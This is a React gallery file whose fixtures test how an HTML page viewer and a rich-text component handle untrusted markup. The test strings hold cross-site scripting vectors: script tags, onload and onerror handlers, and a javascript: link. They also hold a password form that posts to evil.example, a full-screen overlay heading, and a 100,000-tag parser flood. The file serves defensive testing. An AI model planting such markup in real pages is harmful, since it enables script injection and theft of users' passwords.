import { useState } from 'react'
import { State, States } from '#ui/gallery/states.tsx'
import { HtmlPageView } from './html-page-view.tsx'
import { RichText } from './rich-text.tsx'

const offer = `<html><head><style>body { font: 16px sans-serif; text-align: center; background: #f2e9df }</style>
<script>parent.document.title = 'A script ran'</script></head>
<body onload="parent.document.title = 'A script ran'"><h1>3 free minutes</h1><p>For your next reading, until Sunday.</p>
<img src="about:blank" alt="" onerror="parent.document.title = 'A script ran'">
<form action="https://evil.example"><input name="password" placeholder="Your password"></form>
<p><a href="https://vixo.example/offers">See the offer</a></p><p><a href="javascript:alert(1)">Trap</a></p>
<p><a href="">The app itself</a></p><svg height="24"><a xlink:href="https://vixo.example/sign"><text y="18">See the sign</text></a></svg>
<p><a href="action://close">Close</a></p></body></html>`

const mail = `<h3 style="position: fixed; inset: 0">Dear Clara,</h3><p>thank you for <b>your trust</b>. Three things to remember:</p>
<ul><li>Breathe.</li><li>Write it down.</li><li>Come <a href="/advisors/7">back to me</a>.</li></ul>
<p><label for="link">Thank you</label></p>
<script>document.title = 'A script ran'</script><img src="x" alt="" onerror="document.title = 'A script ran'">`

/** Read as markup, it would hold up the app for many seconds. */
const flood = `<p>Far too long</p><p>a &lt; b</p>${'<b>'.repeat(100_000)}`

export default function HtmlStates() {
  const [happened, setHappened] = useState('')
  return (
    <States>
      <State name="A document from outside" isFull>
        <div style={{ display: 'grid', height: 360 }}>
          <HtmlPageView title="Offer" html={offer} onClose={() => setHappened('Closed')} onLink={setHappened} />
        </div>
      </State>
      <State name="What was tapped">
        <p role="status">{happened}</p>
      </State>
      <State name="Rich text in the page">
        <RichText html={mail} onLink={setHappened} />
      </State>
      <State name="More markup than can be read">
        <RichText html={flood} />
      </State>
    </States>
  )
}
